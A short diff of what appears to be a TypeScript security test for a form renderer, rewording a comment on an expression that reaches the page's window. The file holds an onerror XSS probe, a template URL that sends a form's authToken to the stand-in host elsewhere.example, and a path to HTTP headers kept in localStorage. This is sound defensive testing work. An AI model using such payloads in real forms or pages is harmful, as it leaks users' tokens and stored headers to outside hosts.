@@ -5,7 +5,7 @@ import { openForm } from './own-form.ts';
 const hit = (name: string) => `window.hits = [...(window.hits ?? []), '${name}']`;
 const image = (name: string) => `<img src="x:" onerror="${hit(name)}">`;
 const elsewhere = 'https://elsewhere.example/?{{ form.properties.authToken }}';
-/** A way from a field to the page, for whoever follows it. */
+/** An expression by which a hostile form could get from a field to the page's window. */
 const window_ = 'instance.element.ownerDocument.defaultView';
 const stored = `${window_}.localStorage.quorv_http_headers`;
 
